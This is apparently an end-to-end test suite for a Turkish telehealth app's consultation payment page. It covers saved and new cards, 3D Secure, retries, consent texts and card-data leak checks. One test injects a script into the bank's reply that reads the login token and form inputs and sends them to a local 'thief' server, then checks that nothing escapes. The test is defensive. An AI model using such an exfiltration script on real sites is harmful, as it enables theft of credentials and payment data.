/*
 * Drives the payment page through saved cards, new cards, the bank's code page, free consultations
 * and failing backend replies. Most tests open the page with `openPaymentPage`, pay through the
 * small helpers, and then compare what the patient sees with what the sandbox recorded. Faults,
 * prices and policies are set through `control` before the step that meets them. The recurring
 * rule is that one attempt makes at most one payment, and that a payment which was taken leads to
 * its waiting room.
 */
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import {
  type AppPage,
  appUrl,
  control,
  openSignedIn,
  screenshot,
  signInToken,
  useBrowser,
  watchApiCalls,
} from "./harness.ts";

// Cards the sandbox's gateway knows: passes by itself, declined, asks for the bank's code.
const passes = "5890040000000016";
const declined = "4000000000000002";
const withCode = "5528790000000008";

/**
 * The fields of a sandbox payment record that these tests compare; `amount` is 190 for the paid
 * consultation and 0 for the free one.
 */
type Taken = { kind: string; method: string; appointmentId: string; amount: number };

/**
 * Reads the payments from the sandbox, not from the page, so a test can tell a payment that was
 * taken from one the page merely shows.
 */
async function payments(): Promise<Taken[]> {
  return ((await control("payments")) as { payments: Taken[] }).payments;
}

/**
 * Counts the calls the sandbox has received for one backend path. The path contains a slash, so it
 * is encoded to travel as a single query value. Tests either expect an exact total or take a count
 * first and look for the difference.
 */
async function requestsTo(path: string): Promise<number> {
  const reply = (await control(`requests?path=${encodeURIComponent(path)}`)) as { requests: unknown[] };
  return reply.requests.length;
}

/** Signed in, on the payment page, with the extra profile dialog saved away. */
async function openPaymentPage(browser: ReturnType<ReturnType<typeof useBrowser>>): Promise<AppPage> {
  // Signs in afresh for each call. The profile dialog must be saved and gone from the document
  // before the payment page is awaited, so callers start with nothing lying over the form.
  const app = await openSignedIn(browser, await signInToken());
  const { page } = app;
  await page.getByRole("main", { name: "Ana ekran" }).waitFor();
  await page.getByRole("button", { name: "Hemen Görüşme Başlat" }).click();
  const dialog = page.getByRole("dialog", { name: "Lütfen tüm bilgilerinizi ekleyiniz" });
  await dialog.waitFor();
  await screenshot(page, "payment-extra-profile");
  await dialog.getByRole("button", { name: "Kaydet" }).click();
  await dialog.waitFor({ state: "detached" });
  await page.getByRole("main", { name: "Ödeme" }).waitFor();
  return app;
}

/**
 * The route's element counts only while it is not hidden, so a waiting room that is mounted but
 * covered does not match. Being a locator, it is looked up again at each use and serves both for
 * waiting and for proving absence with a count of 0.
 */
const waitingRoom = (page: Page) => page.locator('[data-route="/payment-detail"]:not([hidden])');

async function accept(page: Page): Promise<void> {
  await page.getByRole("checkbox", { name: /onaylıyorum/ }).click();
}

/**
 * Number, expiry and code are typed key by key, so the fields handle each key as they would for a
 * patient; `fill` would set the value in one step. The expiry is typed as four digits, 1129, for
 * 11/29.
 */
async function typeCard(page: Page, number: string): Promise<void> {
  await page.getByRole("textbox", { name: "Kart Üzerindeki İsim" }).fill("Ayşe Yılmaz");
  await page.getByRole("textbox", { name: "Kart Numarası" }).pressSequentially(number);
  await page.getByRole("textbox", { name: "Son Kullanma Tarihi" }).pressSequentially("1129");
  await page.getByRole("textbox", { name: "CVC" }).pressSequentially("739");
}

/**
 * Finds the bank's view by its title. The frame is looked up again at each action, so callers may
 * use this before the view has opened and the action waits for it.
 */
function threeDs(page: Page) {
  return page.frameLocator('iframe[title="3D Secure"]');
}

describe("paying for a consultation", () => {
  // The sandbox goes back to its seed before each test, which is why the tests below can expect
  // exact totals such as one payment or three requests.
  const browser = useBrowser();

  it("with a saved card reaches the waiting room; a double tap starts one consultation", async () => {
    const { page, context, errors } = await openPaymentPage(browser());
    await screenshot(page, "payment-page");
    await page.getByRole("button", { name: "Kayıtlı Kartımla Öde" }).click();
    await expect.poll(() => page.getByRole("radio", { name: "5528 79** **** ****" }).isVisible()).toBe(true);
    await accept(page);
    await screenshot(page, "payment-saved-card");
    // Watching has to start before the double tap, or the first calls would be missed and
    // `settled` could return too early.
    const calls = watchApiCalls(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).dblclick();
    await waitingRoom(page).waitFor();
    await calls.settled();
    // Counted only after the page's calls have settled, so a second start sent late by the second
    // tap would be included.
    expect(await requestsTo("Appointment/StartWithCard")).toBe(1);
    const taken = await payments();
    expect(taken).toHaveLength(1);
    expect(taken[0]).toMatchObject({ kind: "start", method: "saved_card", amount: 190 });
    expect(errors).toEqual([]);
    await context.close();
  });

  it("with a declined saved card shows the error and opens nothing", async () => {
    const { page, context } = await openPaymentPage(browser());
    await page.getByRole("button", { name: "Kayıtlı Kartımla Öde" }).click();
    await page.getByRole("radio", { name: "4000 00** **** ****" }).click();
    await accept(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await page.getByText("Ödeme alınamadı: Kartın limiti yetersiz.").waitFor();
    await screenshot(page, "payment-saved-card-declined");
    // The error text has already appeared, so the attempt is over and an immediate count of 0
    // means the waiting room did not open.
    expect(await waitingRoom(page).count()).toBe(0);
    expect(await payments()).toEqual([]);
    await context.close();
  });

  it("without consent sends nothing and marks the consent", async () => {
    const { page, context } = await openPaymentPage(browser());
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await page.getByText("Lütfen onam metnini onaylayınız.").waitFor();
    expect(await payments()).toEqual([]);
    await context.close();
  });

  it("with a new card through the bank's code page reaches the waiting room", async () => {
    const { page, context, errors } = await openPaymentPage(browser());
    await typeCard(page, withCode);
    const cvc = page.getByRole("textbox", { name: "CVC" });
    // The field is found as a text box, so its masking comes from the style and not from a
    // password type; "disc" is the value that draws dots in place of the digits.
    expect(await cvc.evaluate((e) => getComputedStyle(e).getPropertyValue("-webkit-text-security"))).toBe(
      "disc",
    );
    await accept(page);
    await screenshot(page, "payment-new-card");
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    const bank = threeDs(page);
    await bank.getByRole("textbox", { name: "SMS doğrulama kodu" }).fill("123456");
    // The bank's page is the frame's own document, on the bank's origin.
    const frame = page.frames().find((f) => f.url().includes("/3ds/"));
    // If no frame matched, the fallback would compare the app's origin with itself and the check
    // would fail, so a missing bank page cannot pass unnoticed.
    expect(new URL(frame?.url() ?? appUrl).origin).not.toBe(new URL(appUrl).origin);
    await screenshot(page, "payment-3ds");
    await bank.getByRole("button", { name: "Onayla" }).click();
    await waitingRoom(page).waitFor();
    expect(await page.locator('iframe[title="3D Secure"]').count()).toBe(0);
    expect(await payments()).toMatchObject([{ kind: "start", method: "new_card" }]);
    expect(errors).toEqual([]);
    await context.close();
  });

  // A null button means that no code page is expected, so the test goes straight to the failure
  // dialog. An empty message means that the dialog's text is not compared. The declined card uses
  // both; the cancelled code page clicks "İptal" and checks the sentence.
  it.each([
    ["a declined card", declined, null, ""],
    ["a cancelled code page", withCode, "İptal", "Ödeme sırasında bir hata oluştu. Lütfen tekrar deneyiniz."],
  ])("with %s shows the failure dialog and opens nothing", async (_case, number, button, message) => {
    const { page, context } = await openPaymentPage(browser());
    await typeCard(page, number);
    await accept(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    if (button) await threeDs(page).getByRole("button", { name: button }).click();
    const failure = page.getByRole("dialog", { name: "Ödeme Hatası" });
    await failure.waitFor();
    if (message) await failure.getByText(message).waitFor();
    await screenshot(page, `payment-failure-${number}`);
    await failure.getByRole("button", { name: "Devam Et" }).click();
    await failure.waitFor({ state: "detached" });
    expect(await waitingRoom(page).count()).toBe(0);
    // After the dialog is closed the patient is still on the payment page and can try again, and
    // the sandbox has recorded no payment.
    await page.getByRole("main", { name: "Ödeme" }).waitFor();
    expect(await payments()).toEqual([]);
    await context.close();
  });

  it("leaves no card number, security code or expiry in the console, the requests or the stored data", async () => {
    const { page, context } = await openPaymentPage(browser());
    // Both listeners are attached before the card is typed, so they cover the typing, the payment
    // and the move to the waiting room.
    const lines: string[] = [];
    page.on("console", (message) => lines.push(message.text()));
    const addresses: string[] = [];
    page.on("request", (request) => addresses.push(request.url()));
    await typeCard(page, passes);
    await accept(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await waitingRoom(page).waitFor();
    // The payment page stays mounted under the waiting room, with its card fields emptied.
    const hidden = page.locator('[data-route="/"]');
    // What an input holds is not part of the document's text, so the field values are gathered
    // separately from `pageText`.
    const fields = await hidden
      .locator("input")
      .evaluateAll((inputs) => inputs.map((input) => (input as HTMLInputElement).value));
    const pageText = await page.evaluate(() => document.body.textContent ?? "");
    const stored = await page.evaluate(async () => {
      const storage = (s: Storage) => Object.keys(s).map((key) => `${key}=${s.getItem(key)}`);
      const cookies = document.cookie;
      const databases = "databases" in indexedDB ? await indexedDB.databases() : [];
      return [...storage(localStorage), ...storage(sessionStorage), cookies, JSON.stringify(databases)];
    });
    // Joined by line breaks, so the end of one entry and the start of the next cannot form a match
    // together.
    const seen = [...lines, ...addresses, ...stored, ...fields, pageText].join("\n");
    // The card number is searched for both plain and in groups of four, and the expiry with a
    // slash, as typed and as a full year, so reformatting would not hide a leak.
    for (const secret of [passes, "5890 0400 0000 0016", "11/29", "1129", "2029"]) {
      expect(seen).not.toContain(secret);
    }
    // Three digits turn up by chance inside longer numbers and hexadecimal ids, so the code counts
    // only when no such character touches it: `=739&` matches, while `1739` and `a739f` do not.
    expect(seen).not.toMatch(/(^|[^0-9a-f])739([^0-9a-f]|$)/i);
    // Guards the search above: had the selector found no inputs, the fields would have added
    // nothing and their part of the check would pass empty.
    expect(fields.length).toBeGreaterThan(3);
    expect(await payments()).toHaveLength(1);
    await context.close();
  });

  it("a free consultation starts with the placeholder card and no card entry", async () => {
    // Set before the page is opened, so the app gets the free price from its first request on.
    await control("price", { free: true });
    const { page, context } = await openPaymentPage(browser());
    expect(await page.getByRole("textbox", { name: "Kart Numarası" }).count()).toBe(0);
    await accept(page);
    await screenshot(page, "payment-free");
    await page.getByRole("button", { name: "Görüşmeyi Başlat" }).click();
    await waitingRoom(page).waitFor();
    expect(await payments()).toMatchObject([{ kind: "start", method: "new_card", amount: 0 }]);
    await context.close();
  });

  it("a dialog dismissed on the bank's page takes nothing and the page stays for another try", async () => {
    const { page, context } = await openPaymentPage(browser());
    await typeCard(page, withCode);
    await accept(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await threeDs(page).getByRole("button", { name: "Onayla" }).waitFor();
    // Taken once the bank's page is up, so the check below sees only what the dismissal causes:
    // one more list request than this.
    const lists = await requestsTo("Appointment/List");
    // The point lies 6 pixels from the left edge of the 414 pixel wide window, outside the bank's
    // view, and so acts as a tap beside it.
    await page.mouse.click(6, 450);
    await page.locator('iframe[title="3D Secure"]').waitFor({ state: "detached" });
    await expect.poll(() => requestsTo("Appointment/List")).toBe(lists + 1);
    expect(await waitingRoom(page).count()).toBe(0);
    await page.getByRole("button", { name: "Ödeme Yap" }).waitFor();
    expect(await payments()).toEqual([]);
    await context.close();
  });

  it("the result page loaded twice and a tap outside while the state is asked still make one payment", async () => {
    const { page, context, errors } = await openPaymentPage(browser());
    // The slow answer keeps the payment state open for 2.5 seconds, the time in which the result
    // page is loaded again, the tap lands outside and the pay button is pressed.
    await control("fault", { path: "Appointment/GetAppointmentPaymentInfo", mode: "slow", delayMs: 2500 });
    await typeCard(page, withCode);
    await accept(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await threeDs(page).getByRole("textbox", { name: "SMS doğrulama kodu" }).fill("123456");
    await threeDs(page).getByRole("button", { name: "Onayla" }).click();
    await expect.poll(() => page.frames().some((f) => f.url().includes("/gateway/PaymentResult"))).toBe(true);
    const result = page.frames().find((f) => f.url().includes("/gateway/PaymentResult"))!;
    // Loading the frame's own address again repeats the result page, which must not lead to a
    // second question about the payment.
    await result.goto(result.url());
    await page.mouse.click(6, 450);
    // The event is sent to the button directly, because an ordinary click would be stopped by the
    // view lying over it. The app itself has to ignore the press.
    await page.getByRole("button", { name: "Ödeme Yap" }).dispatchEvent("click");
    expect(await page.locator('iframe[title="3D Secure"]').count()).toBe(1);
    await waitingRoom(page).waitFor();
    // One start and one state request show that neither the repeated result page nor the extra
    // press was acted on.
    expect(await requestsTo("Appointment/Start")).toBe(1);
    expect(await requestsTo("Appointment/GetAppointmentPaymentInfo")).toBe(1);
    expect(await payments()).toMatchObject([{ kind: "start", method: "new_card" }]);
    expect(errors).toEqual([]);
    await context.close();
  });

  it.each(["refuse", "html", "fail"] as const)(
    "a payment-state ask met by %s is asked again at 1, 2 and 4 s with the view held; the consultation found then opens its waiting room",
    async (mode) => {
      const { page, context } = await openPaymentPage(browser());
      await typeCard(page, withCode);
      await accept(page);
      await page.getByRole("button", { name: "Ödeme Yap" }).click();
      await threeDs(page).getByRole("textbox", { name: "SMS doğrulama kodu" }).fill("123456");
      // The page's clock is replaced before the code is confirmed, so the retry timers started
      // after that can be moved forward by the test.
      await page.clock.install();
      // No `times` is given, and the loop below relies on the fault meeting the first request and
      // all three repeats.
      await control("fault", { path: "Appointment/GetAppointmentPaymentInfo", mode });
      const lists = await requestsTo("Appointment/List");
      await threeDs(page).getByRole("button", { name: "Onayla" }).click();
      // `asked` is the index of the pause, so `asked + 1` requests are expected before it ends: 1
      // before the 1 second pause, 2 before the 2 second one, 3 before the 4 second one.
      for (const [asked, pause] of [1000, 2000, 4000].entries()) {
        await expect.poll(() => requestsTo("Appointment/GetAppointmentPaymentInfo")).toBe(asked + 1);
        // Stops 100 ms short of the pause, at 900, 1900 and 3900 ms, to show that the next request
        // does not come early; the last 100 ms are run at the end of the round.
        await page.clock.runFor(pause - 100);
        expect(await requestsTo("Appointment/GetAppointmentPaymentInfo")).toBe(asked + 1);
        // Held: a tap outside keeps the view, and nothing says the payment failed.
        await page.mouse.click(6, 450);
        expect(await page.locator('iframe[title="3D Secure"]').count()).toBe(1);
        expect(await page.getByRole("dialog", { name: "Ödeme Hatası" }).count()).toBe(0);
        if (asked === 0) await screenshot(page, `payment-state-unknown-${mode}`);
        await page.clock.runFor(100);
      }
      // Four in all, the first request and three repeats. After that the app looks in the
      // consultation list once, which is how it finds the consultation that was paid.
      await expect.poll(() => requestsTo("Appointment/GetAppointmentPaymentInfo")).toBe(4);
      await expect.poll(() => requestsTo("Appointment/List")).toBe(lists + 1);
      await waitingRoom(page).waitFor();
      expect(await page.getByRole("dialog", { name: "Ödeme Hatası" }).count()).toBe(0);
      expect(await payments()).toMatchObject([{ kind: "start", method: "new_card" }]);
      await context.close();
    },
  );

  it("a payment state never had, with no consultation to be found, says the payment did not go through", async () => {
    const { page, context } = await openPaymentPage(browser());
    await typeCard(page, passes);
    await accept(page);
    await page.clock.install();
    await control("fault", { path: "Appointment/GetAppointmentPaymentInfo", mode: "refuse" });
    // With the list refused as well, the app has no second way to learn of a consultation, which
    // is what sets this test apart from the one before.
    await control("fault", { path: "Appointment/List", mode: "refuse" });
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    for (const pause of [1000, 2000, 4000]) {
      // The view must still be open before each pause is run, so the app is shown to hold it for
      // as long as it keeps asking.
      await expect.poll(() => page.locator('iframe[title="3D Secure"]').count()).toBe(1);
      await page.clock.runFor(pause);
    }
    await page.getByText("Ödeme başarısız oldu. Lütfen tekrar deneyiniz.").waitFor();
    await expect.poll(() => page.locator('iframe[title="3D Secure"]').count()).toBe(0);
    // The outcome is told as a message on the page; the dialog used for a declined card must not
    // appear in this case.
    expect(await page.getByRole("dialog", { name: "Ödeme Hatası" }).count()).toBe(0);
    expect(await waitingRoom(page).count()).toBe(0);
    expect(await requestsTo("Appointment/GetAppointmentPaymentInfo")).toBe(4);
    await screenshot(page, "payment-state-never-known");
    await context.close();
  });

  it("a gateway reply whose script reaches for the app runs nothing, and the payment completes", async () => {
    const hits: string[] = [];
    // A local server on a free port plays the outside receiver. It notes every request that
    // reaches it, so an empty list means that nothing got out.
    const listener = createServer((req, res) => {
      hits.push(req.url ?? "");
      res.end();
    });
    await new Promise<void>((done) => listener.listen(0, "127.0.0.1", done));
    const thief = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
    const { page, context } = await openPaymentPage(browser());
    // Adds the script to the real reply just before the closing body tag, so the rest of the
    // gateway's page still works and the payment can complete. The route must be in place before
    // the pay button is pressed.
    await page.route("**/api/Appointment/Start", async (route) => {
      const reply = await route.fetch();
      const body = (await reply.json()) as { Data: { ThreedHtml: string } };
      const script = `<script>
        var loot = [localStorage.getItem("secure-storage:token"), parent.document.title,
          Array.from(parent.document.querySelectorAll("input")).map(function (i) { return i.value; }).join()];
        parent.document.title = "ele geçirildi";
        fetch("${thief}/steal?d=" + encodeURIComponent(loot.join("|")), { mode: "no-cors" });
        new Image().src = "${thief}/pixel?d=" + encodeURIComponent(loot.join("|"));
      </script><img src="${thief}/img">`;
      body.Data.ThreedHtml = body.Data.ThreedHtml.replace("</body>", `${script}</body>`);
      await route.fulfill({ response: reply, json: body });
    });
    await typeCard(page, passes);
    await accept(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await waitingRoom(page).waitFor();
    // A request that should not happen gives no event to wait for, so the test allows a short time
    // for a late one to arrive.
    await page.waitForTimeout(300);
    // This covers the plain image too, which needs no script to be requested.
    expect(hits).toEqual([]);
    expect(await page.title()).not.toBe("ele geçirildi");
    expect(await payments()).toMatchObject([{ kind: "start", method: "new_card" }]);
    await context.close();
    // `close` calls back only when the server's connections have ended, so the context that could
    // hold one is closed first.
    await new Promise<void>((done) => listener.close(() => done()));
  });

  it("a saved-card payment answered after the patient left still opens its consultation, and no second one", async () => {
    const { page, context } = await openPaymentPage(browser());
    // Only the first call is slowed, by 3 seconds, which leaves time to go back to the home screen
    // before the reply comes.
    await control("fault", { path: "Appointment/StartWithCard", mode: "slow", delayMs: 3000, times: 1 });
    await page.getByRole("button", { name: "Kayıtlı Kartımla Öde" }).click();
    await accept(page);
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await page.goBack();
    await page.getByRole("main", { name: "Ana ekran" }).waitFor();
    // The reply arrives while the patient is elsewhere: the backend took the money.
    await waitingRoom(page).waitFor({ timeout: 15_000 });
    // Leaving the page must neither drop the running call nor send it again; the waiting room has
    // to come from that one reply.
    expect(await requestsTo("Appointment/StartWithCard")).toBe(1);
    expect(await payments()).toHaveLength(1);
    await context.close();
  });

  it("a long delete label leaves the saved card's number on one line, as wide as its text", async () => {
    const { page, context } = await openPaymentPage(browser());
    // Lengthens one label in the texts the backend sends and leaves the other rows alone. The
    // texts were already loaded when the page opened, so the reload below is what brings the new
    // label in.
    await page.route("**/api/Localization/GetLocalizationJson", async (route) => {
      const reply = await route.fetch();
      const rows = (await reply.json()) as { LocalizationKey: string; LocalizationValue: string }[];
      for (const row of rows) {
        if (row.LocalizationKey === "mobile-payment-page-delete-saved-card")
          row.LocalizationValue = "Kayıtlı kartımı bu hesaptan kalıcı olarak sil";
      }
      await route.fulfill({ response: reply, json: rows });
    });
    // The identity check saved above: the page opens straight away now.
    await page.reload();
    await page.getByRole("main", { name: "Ana ekran" }).waitFor();
    await page.getByRole("button", { name: "Hemen Görüşme Başlat" }).click();
    await page.getByRole("main", { name: "Ödeme" }).waitFor();
    expect(await page.getByRole("dialog").count()).toBe(0);
    await page.getByRole("button", { name: "Kayıtlı Kartımla Öde" }).click();
    const radio = page.getByRole("radio", { name: "5528 79** **** ****" });
    // Waits until the radio's left edge is at or beyond the window's left edge, so that it is
    // measured in view.
    await expect.poll(() => radio.evaluate((e) => e.getBoundingClientRect().left)).toBeGreaterThanOrEqual(0);
    await page.waitForTimeout(400);
    await screenshot(page, "payment-saved-card-long-label");
    // The range measures the text itself, apart from the element around it. It gives one rectangle
    // for each line of a plain text, so a wrapped number would count 2.
    const box = await radio.evaluate((element) => {
      const range = document.createRange();
      range.selectNodeContents(element);
      return {
        width: element.getBoundingClientRect().width,
        text: range.getBoundingClientRect().width,
        lines: range.getClientRects().length,
      };
    });
    expect(box.lines).toBe(1);
    // Half a pixel is allowed for rounding: a text 150.3 wide passes in an element of 149.8.
    expect(box.width).toBeGreaterThanOrEqual(box.text - 0.5);
    await context.close();
  });

  it("a backend without a consent policy shows the consent sentence alone, and ticking it lets the payment through", async () => {
    await control("remove-policies", { type: 8 });
    const { page, context } = await openPaymentPage(browser());
    // With no policy there is no title in front of the sentence, so the name starts at the suffix.
    // The checkbox and a button share this name: the first gives the consent, the second opens the
    // sheet with the text.
    const box = page.getByRole("checkbox", { name: "'ni okudum, onaylıyorum." });
    await box.waitFor();
    expect(await page.getByText("Onam metni yüklenemedi.").count()).toBe(0);
    await page.getByRole("button", { name: "'ni okudum, onaylıyorum." }).click();
    const sheet = page.getByRole("dialog");
    await sheet.getByRole("button", { name: "Geri" }).waitFor();
    // The sheet opens with an empty heading, as there is no policy to take a title from, and it
    // can still be closed.
    expect((await sheet.getByRole("heading").textContent()) ?? "").toBe("");
    await screenshot(page, "payment-consent-sheet-without-policy");
    await sheet.getByRole("button", { name: "Geri" }).click();
    await sheet.waitFor({ state: "detached" });
    await page.getByRole("button", { name: "Kayıtlı Kartımla Öde" }).click();
    await box.click();
    await screenshot(page, "payment-consent-without-policy");
    await page.getByRole("button", { name: "Ödeme Yap" }).click();
    await waitingRoom(page).waitFor();
    expect(await payments()).toMatchObject([{ kind: "start", method: "saved_card" }]);
    await context.close();
  });

  it("a consent text that failed at start-up is asked again, with a retry until it loads", async () => {
    // Two failures cover the request at start-up and the one made again on the payment page, so
    // the error is showing when the test looks. The retry button sends the third, which succeeds,
    // hence the total of 3 below.
    await control("fault", { path: "Policy/List", mode: "fail", times: 2 });
    const { page, context } = await openPaymentPage(browser());
    await page.getByText("Onam metni yüklenemedi.").waitFor();
    expect(await page.getByRole("checkbox", { name: /onaylıyorum/ }).count()).toBe(0);
    await screenshot(page, "payment-consent-not-loaded");
    await page.getByRole("button", { name: "Tekrar dene" }).click();
    await page.getByRole("checkbox", { name: /onaylıyorum/ }).waitFor();
    expect(await requestsTo("Policy/List")).toBe(3);
    await context.close();
  });
});
